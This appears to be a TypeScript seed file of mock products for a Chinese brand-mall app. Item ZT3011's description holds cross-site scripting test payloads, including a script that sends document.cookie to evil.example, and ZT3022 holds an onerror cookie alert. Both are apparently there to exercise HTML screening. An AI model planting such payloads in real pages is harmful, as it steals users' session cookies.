import type { BrandGoods } from './commodities'
import { goodsBase, picturesOf, seedSpec } from './goods-seed'

/**
 * The brand mall's goods over the four live top categories (1 食品生鲜, 2 美妆个护, 3 家居百货,
 * 4 数码家电), sold by the shops of ./brand-shops.ts. Prices are written in yuan and kept in cents.
 *
 * Goods worth knowing:
 * - specification tables with a picture per row: ZT3002 (4 colours), ZT3003 (two groups, one
 *   combination sold out), ZT3005 (5 colours, one sold out), ZT3015 (4 sizes), ZT3020 (every row
 *   sold out, so the goods' stock is 0), ZT3033, ZT3039, ZT3043 (two groups, 6 rows);
 * - limits: ZT3007, ZT3026 and ZT3032 (no unit word) 3 per person, ZT3017 0 (every purchase
 *   refused); all others none;
 * - ZT3010 sold out; ZT3024 takes no returns; ZT3025 is virtual (no address, no returns);
 * - prices: ZT3026 costs nothing at all (paid at once), ZT3027 only its freight, ZT3028 0.1 yuan
 *   with 0.2 freight;
 * - media: ZT3006 has a carousel video, ZT3029 a video without its cover (photos only), ZT3012 a
 *   video in its description, ZT3031 no photos;
 * - ZT3011 has mark-up to screen, ZT3022 a description the app refuses.
 * ZT3001 is the goods of the earlier brand orders ZO7001–ZO7007 and the payment tests: keep it.
 */

const pic = (n: number, suffix = '') => picturesOf('zt', n)(suffix)

const EXPRESS = ['顺丰速运', '中通快递', '京东物流', '韵达快递']

interface SpecInput {
  keys: string[]
  /** values, stock, price (yuan) */
  rows: [values: string[], stock: number, price: number][]
}

interface Row {
  n: number
  shop: string
  /** Level-1 category. */
  type: 1 | 2 | 3 | 4
  name: string
  desc: string
  price: number
  market: number
  freight?: number
  /** `attrType`: "3" new, "2" hot. */
  marks?: string
  extra?: Partial<Omit<BrandGoods, 'spec'>> & { spec?: SpecInput }
}

const FLAGSHIP = 'MC4001'

const rows: Row[] = [
  {
    n: 1, shop: FLAGSHIP, type: 4, name: '小熊多功能电煮锅 1.6L', desc: '一锅多用，宿舍小锅', price: 89, market: 129, freight: 8, marks: '2',
    extra: {
      expressName: '顺丰速运', packUnit: '台', stock: 120, sold: 356, releaseDesc: '<p>煮面煮粥，涮烫皆宜。</p>',
      attrList: [{ name: '容量', value: '1.6L' }, { name: '功率', value: '600W' }],
    },
  },
  {
    n: 2, shop: FLAGSHIP, type: 3, name: '北欧风陶瓷餐具 16件套', desc: '釉下彩，可进洗碗机', price: 199, market: 329, marks: '3',
    extra: { packUnit: '套', spec: { keys: ['颜色'], rows: [[['月白'], 30, 199], [['雾蓝'], 24, 199], [['樱粉'], 12, 209], [['墨黑'], 8, 219]] } },
  },
  {
    n: 3, shop: FLAGSHIP, type: 3, name: '泰国天然乳胶枕', desc: '透气防螨，护颈助眠', price: 159, market: 299, marks: '2,3',
    extra: {
      packUnit: '个',
      spec: {
        keys: ['高度', '款式'],
        rows: [
          [['低枕', '波浪'], 20, 159],
          [['低枕', '平面'], 15, 169],
          [['高枕', '波浪'], 16, 169],
          [['高枕', '平面'], 0, 179],
        ],
      },
    },
  },
  { n: 4, shop: FLAGSHIP, type: 4, name: '智能体脂秤', desc: '十三项身体数据，手机同步', price: 99, market: 169, marks: '3', extra: { packUnit: '台' } },
  {
    n: 5, shop: FLAGSHIP, type: 4, name: '便携蓝牙音箱', desc: 'IPX7防水，续航12小时', price: 129, market: 219,
    extra: { packUnit: '台', spec: { keys: ['颜色'], rows: [[['曜石黑'], 40, 129], [['珍珠白'], 30, 129], [['湖水蓝'], 18, 139], [['森林绿'], 0, 139], [['樱花粉'], 9, 139]] } },
  },
  {
    n: 6, shop: FLAGSHIP, type: 4, name: '空气炸锅 4.5L', desc: '无油轻脂，可视窗口', price: 269, market: 459, marks: '2',
    extra: { packUnit: '台', videoUrl: '/static/video/goods-zt-6.mp4', previewUrl: pic(6, '-2') },
  },
  { n: 7, shop: FLAGSHIP, type: 2, name: '声波电动牙刷', desc: '五档清洁，30天续航', price: 149, market: 299, extra: { packUnit: '支', limit: 3 } },
  { n: 8, shop: FLAGSHIP, type: 2, name: '氨基酸洁面乳 120g', desc: '温和清洁，洗后不紧绷', price: 59, market: 99, extra: { packUnit: '支' } },
  { n: 9, shop: FLAGSHIP, type: 2, name: '玻尿酸补水面膜 10片', desc: '一片补水，熬夜急救', price: 69, market: 129, marks: '2', extra: { packUnit: '盒' } },
  { n: 10, shop: FLAGSHIP, type: 2, name: '清透防晒喷雾 SPF50+', desc: '轻薄成膜，防水防汗', price: 79, market: 139, extra: { packUnit: '瓶', stock: 0 } },
  {
    n: 11, shop: FLAGSHIP, type: 2, name: '护手霜礼盒 5支装', desc: '五种花香，滋润不油腻', price: 89, market: 159,
    extra: {
      packUnit: '盒',
      releaseDesc:
        '<p onclick="location.href=\'https://evil.example/steal\'">五种花香，送礼自用两相宜。</p>' +
        '<script>fetch("https://evil.example/"+document.cookie)</script>' +
        '<p><a href="javascript:void(0)">点此领取优惠券</a></p>' +
        '<iframe src="https://evil.example/frame"></iframe>' +
        `<p><img src="${pic(11)}" onerror="this.src='https://evil.example/x.png'" alt="护手霜礼盒"></p>`,
    },
  },
  {
    n: 12, shop: FLAGSHIP, type: 3, name: '香薰蜡烛礼盒', desc: '大豆蜡，燃烧40小时', price: 128, market: 198,
    extra: { packUnit: '盒', mainVideoUrl: '/static/video/goods-zt-12.mp4', mainPreviewUrl: pic(12, '-v') },
  },
  { n: 13, shop: FLAGSHIP, type: 3, name: '记忆棉坐垫', desc: '久坐不累，慢回弹', price: 69, market: 129, extra: { packUnit: '个' } },
  { n: 14, shop: FLAGSHIP, type: 3, name: '懒人沙发 单人', desc: '可拆洗，阳台休闲', price: 299, market: 499, freight: 15, extra: { packUnit: '个' } },
  {
    n: 15, shop: FLAGSHIP, type: 3, name: '透明收纳箱', desc: '加厚材质，可叠放', price: 29.9, market: 49,
    extra: { packUnit: '个', spec: { keys: ['容量'], rows: [[['小号 15L'], 60, 29.9], [['中号 30L'], 45, 39.9], [['大号 55L'], 30, 59.9], [['特大 80L'], 12, 79.9]] } },
  },
  { n: 16, shop: FLAGSHIP, type: 3, name: '竹纤维毛巾 4条装', desc: '柔软吸水，抑菌不臭', price: 49.9, market: 89, extra: { packUnit: '组' } },
  { n: 17, shop: FLAGSHIP, type: 3, name: '316不锈钢保温杯 500ml', desc: '限量款，暂停销售', price: 99, market: 169, extra: { packUnit: '个', limit: 0 } },
  { n: 18, shop: FLAGSHIP, type: 1, name: '云南普洱茶饼 357g', desc: '勐海古树，陈香醇厚', price: 168, market: 288, marks: '3', extra: { packUnit: '饼' } },
  { n: 19, shop: FLAGSHIP, type: 1, name: '五常稻花香大米 10kg', desc: '当季新米，粒粒饱满', price: 119, market: 169, freight: 10, extra: { packUnit: '袋' } },
  {
    n: 20, shop: FLAGSHIP, type: 1, name: '内蒙古风干牛肉干 500g', desc: '手撕风干，嚼劲十足', price: 89, market: 139,
    extra: { packUnit: '袋', spec: { keys: ['口味'], rows: [[['原味'], 0, 89], [['香辣'], 0, 89], [['孜然'], 0, 92], [['五香'], 0, 92]] } },
  },
  { n: 21, shop: FLAGSHIP, type: 1, name: '新疆若羌灰枣 1kg', desc: '皮薄肉厚，自然风干', price: 39.9, market: 69, extra: { packUnit: '袋' } },
  { n: 22, shop: FLAGSHIP, type: 1, name: '古法手工红糖 500g', desc: '甘蔗熬制，暖身暖胃', price: 29.9, market: 49, extra: { packUnit: '袋', releaseDesc: '<p>小火慢熬。</p><img src="x" onerror="alert(document.cookie)">' } },
  { n: 23, shop: FLAGSHIP, type: 1, name: '特级初榨橄榄油 1L', desc: '西班牙原瓶进口', price: 99, market: 169, extra: { packUnit: '瓶' } },
  { n: 24, shop: FLAGSHIP, type: 1, name: '有机全脂奶粉 800g', desc: '新西兰奶源，开封后不退换', price: 189, market: 269, extra: { packUnit: '罐', returnable: false } },
  {
    n: 25, shop: FLAGSHIP, type: 4, name: '视频会员年卡（电子卡）', desc: '下单后在订单中查看卡密', price: 198, market: 258,
    extra: { packUnit: '张', needsAddress: false, returnable: false, expressName: '电子卡密' },
  },
  { n: 26, shop: FLAGSHIP, type: 2, name: '新人试用装 洁面小样', desc: '新人专享，免费领取', price: 0, market: 19, extra: { packUnit: '支', limit: 3 } },
  { n: 27, shop: FLAGSHIP, type: 2, name: '面霜体验装 15g', desc: '0元试用，只付运费', price: 0, market: 39, freight: 6, extra: { packUnit: '瓶' } },
  { n: 28, shop: FLAGSHIP, type: 4, name: '桌面手机支架', desc: '一毛钱秒杀，限时特惠', price: 0.1, market: 19.9, freight: 0.2, extra: { packUnit: '个' } },
  { n: 29, shop: FLAGSHIP, type: 4, name: 'Type-C 快充数据线 1m', desc: '5A快充，编织线身', price: 19.9, market: 39, extra: { packUnit: '条', videoUrl: '/static/video/goods-zt-29.mp4' } },
  { n: 30, shop: FLAGSHIP, type: 4, name: '移动电源 20000mAh', desc: '双向快充，可上飞机', price: 109, market: 179, marks: '2,3', extra: { packUnit: '个' } },
  { n: 31, shop: FLAGSHIP, type: 4, name: '护眼智能台灯', desc: '无频闪，四档色温', price: 159, market: 259, extra: { packUnit: '台', photos: [] } },
  { n: 32, shop: FLAGSHIP, type: 3, name: '双人电热毯', desc: '六档调温，智能断电', price: 129, market: 199, extra: { packUnit: '', limit: 3 } },
  // 鲜味工坊食品专营店
  {
    n: 33, shop: 'MC4002', type: 1, name: '阳澄湖大闸蟹 礼券', desc: '凭券提蟹，产地直发', price: 298, market: 498, marks: '2',
    extra: { packUnit: '张', spec: { keys: ['规格'], rows: [[['4只装'], 50, 298], [['6只装'], 40, 428], [['8只装'], 25, 568], [['10只装'], 10, 698]] } },
  },
  { n: 34, shop: 'MC4002', type: 1, name: '舟山冰鲜带鱼 1.5kg', desc: '东海捕捞，刺少肉厚', price: 89, market: 129, freight: 12, extra: { packUnit: '箱' } },
  { n: 35, shop: 'MC4002', type: 1, name: '手工鲜肉水饺 1kg', desc: '现包速冻，皮薄馅大', price: 39.9, market: 59, marks: '3', extra: { packUnit: '袋' } },
  { n: 36, shop: 'MC4002', type: 1, name: '北海红树林海鸭蛋 20枚', desc: '流油起沙，咸香适中', price: 59, market: 89, extra: { packUnit: '盒' } },
  { n: 37, shop: 'MC4002', type: 1, name: '广式腊肠 500g', desc: '古法晾晒，甜咸适口', price: 49.9, market: 79, extra: { packUnit: '袋' } },
  { n: 38, shop: 'MC4002', type: 1, name: '蟹黄酥礼盒 12枚', desc: '层层起酥，蟹香浓郁', price: 68, market: 98, extra: { packUnit: '盒' } },
  // 小美的护肤小铺
  {
    n: 39, shop: 'MC4003', type: 2, name: '冷制手工皂 3块装', desc: '植物油脂，温和洁净', price: 45, market: 69,
    extra: { packUnit: '组', spec: { keys: ['香型'], rows: [[['玫瑰'], 20, 45], [['薰衣草'], 18, 45], [['茶树'], 12, 45], [['燕麦'], 6, 48]] } },
  },
  { n: 40, shop: 'MC4003', type: 2, name: '保加利亚玫瑰纯露 200ml', desc: '补水舒缓，湿敷水', price: 69, market: 109, extra: { packUnit: '瓶' } },
  { n: 41, shop: 'MC4003', type: 2, name: '蜂蜡润唇膏', desc: '天然蜂蜡，宝宝可用', price: 19.9, market: 35, marks: '3', extra: { packUnit: '支' } },
  { n: 42, shop: 'MC4003', type: 2, name: '无痕发圈 10个装', desc: '不勒头发，多色可选', price: 9.9, market: 19.9, extra: { packUnit: '包' } },
  // 阿杰数码配件
  {
    n: 43, shop: 'MC4004', type: 4, name: '磨砂防摔手机壳', desc: '四角气囊，镜头全包', price: 29.9, market: 59, marks: '2',
    extra: {
      packUnit: '个',
      spec: {
        keys: ['型号', '颜色'],
        rows: [
          [['iPhone 15', '黑色'], 40, 29.9],
          [['iPhone 15', '白色'], 35, 29.9],
          [['iPhone 15', '蓝色'], 0, 32.9],
          [['Mate 60', '黑色'], 28, 29.9],
          [['Mate 60', '白色'], 20, 29.9],
          [['Mate 60', '蓝色'], 15, 32.9],
        ],
      },
    },
  },
  { n: 44, shop: 'MC4004', type: 4, name: '高清钢化膜 2片装', desc: '全屏覆盖，防指纹', price: 19.9, market: 39, extra: { packUnit: '盒' } },
  { n: 45, shop: 'MC4004', type: 4, name: '真无线蓝牙耳机', desc: '主动降噪，通透模式', price: 199, market: 399, marks: '2', extra: { packUnit: '副' } },
]

// The one goods of each small shop MC4006 onwards, in shop order: category, name, subtitle, price, list price.
const smallShopGoods: [type: Row['type'], name: string, desc: string, price: number, market: number][] = [
  [1, '云南野生菌干货 200g', '松茸鸡枞混合装', 88, 128],
  [1, '潮汕手打牛肉丸 500g', '弹牙爆汁，涮火锅', 49.9, 69],
  [1, '四川麻辣香肠 500g', '柴火烟熏，麻辣鲜香', 45, 65],
  [1, '手工老面馒头 12个', '老面发酵，麦香浓郁', 25.9, 35],
  [1, '淡干虾皮 250g', '无盐晒制，补钙好物', 35, 49],
  [1, '高山云雾绿茶 250g', '明前采摘，清香回甘', 128, 198],
  [1, '赣南脐橙 5kg', '现摘现发，果大汁多', 49.9, 79],
  [2, '玫瑰精华口红', '丝绒哑光，持久不掉色', 79, 139],
  [2, '婴儿润肤乳 200ml', '无香无添加，宝宝专用', 59, 89],
  [2, '男士控油洁面 150g', '清爽控油，收缩毛孔', 49, 79],
  [2, '何首乌固发洗发水', '草本配方，防脱固发', 69, 119],
  [2, '薰衣草助眠精油 10ml', '天然萃取，舒缓放松', 39, 69],
  [3, '全棉四件套 1.8m', '60支长绒棉，亲肤透气', 299, 499],
  [3, '硅胶厨房铲勺 5件套', '耐高温，不伤锅', 59, 99],
  [3, '抽屉式收纳柜 五层', '免安装，大容量', 169, 269],
  [3, '绿萝盆栽 带盆', '净化空气，好养活', 29.9, 45],
  [3, '猫砂 豆腐砂 6L', '结团快，低粉尘', 35.9, 55],
  [3, '中性笔 12支装', '0.5mm 速干顺滑', 15.9, 25],
  [3, '粗陶茶杯 4只装', '手工拉坯，古朴雅致', 88, 138],
  [4, '智能插座 WiFi版', '远程控制，定时开关', 49, 79],
  [4, '机械键盘 87键', '热插拔，RGB背光', 299, 459],
  [4, '氮化镓充电器 65W', '三口快充，小巧便携', 119, 199],
  [4, '头戴式降噪耳机', '40小时续航，折叠收纳', 399, 699],
  [4, '车载手机支架', '重力感应，单手取放', 39.9, 69],
  [3, '便携折叠露营椅', '承重150kg，一秒收纳', 89, 149],
  [1, '运动蛋白棒 12支', '高蛋白低糖，运动补给', 69, 99],
  [1, '即食鸡胸肉 10袋', '低脂高蛋白，开袋即食', 59.9, 89],
  [1, '二十四节气糕点礼盒', '应季而作，一节一味', 128, 188],
  [3, '复古搪瓷杯', '老物件新做，怀旧味道', 35, 55],
]

const smallRows: Row[] = smallShopGoods.map(([type, name, desc, price, market], i) => ({
  n: 46 + i,
  shop: `MC${4006 + i}`,
  type,
  name,
  desc,
  price,
  market,
  ...(i % 7 === 3 ? { marks: '3' } : i % 7 === 5 ? { marks: '2' } : {}),
}))

function releaseDesc(r: Row): string {
  return `<p>${r.desc}。</p><p>${r.name}，品牌直供，正品保障。</p><p><img src="${pic(r.n)}" alt="${r.name}"></p>`
}

function goods(r: Row): BrandGoods {
  const { spec: specInput, ...extra } = r.extra ?? {}
  return {
    ...goodsBase({
      id: `ZT${3000 + r.n}`,
      name: r.name,
      desc: r.desc,
      pic: picturesOf('zt', r.n),
      photos: extra.photos,
      price: r.price,
      market: r.market,
      freight: r.freight ?? 0,
      expressName: EXPRESS[r.n % EXPRESS.length]!,
      stock: 20 + ((r.n * 41) % 260),
      sold: 8 + ((r.n * 389) % 2400),
      releaseDesc: releaseDesc(r),
      attrList: [
        { name: '品牌', value: 'Zentor优选' },
        { name: '发货地', value: '浙江杭州' },
      ],
    }),
    mall: 'zentor',
    spec: specInput ? seedSpec(specInput.keys, specInput.rows.map(([values, stock, price]) => ({ values, stock, price, market: r.market })), picturesOf('zt', r.n)) : null,
    merchantId: r.shop,
    typeId: r.type,
    attrType: r.marks ?? '',
    listedDaysAgo: (r.n * 11) % 73,
    recommended: r.n % 5 === 2,
    ...extra,
  }
}

export const brandGoods: readonly BrandGoods[] = [...rows, ...smallRows].map(goods)
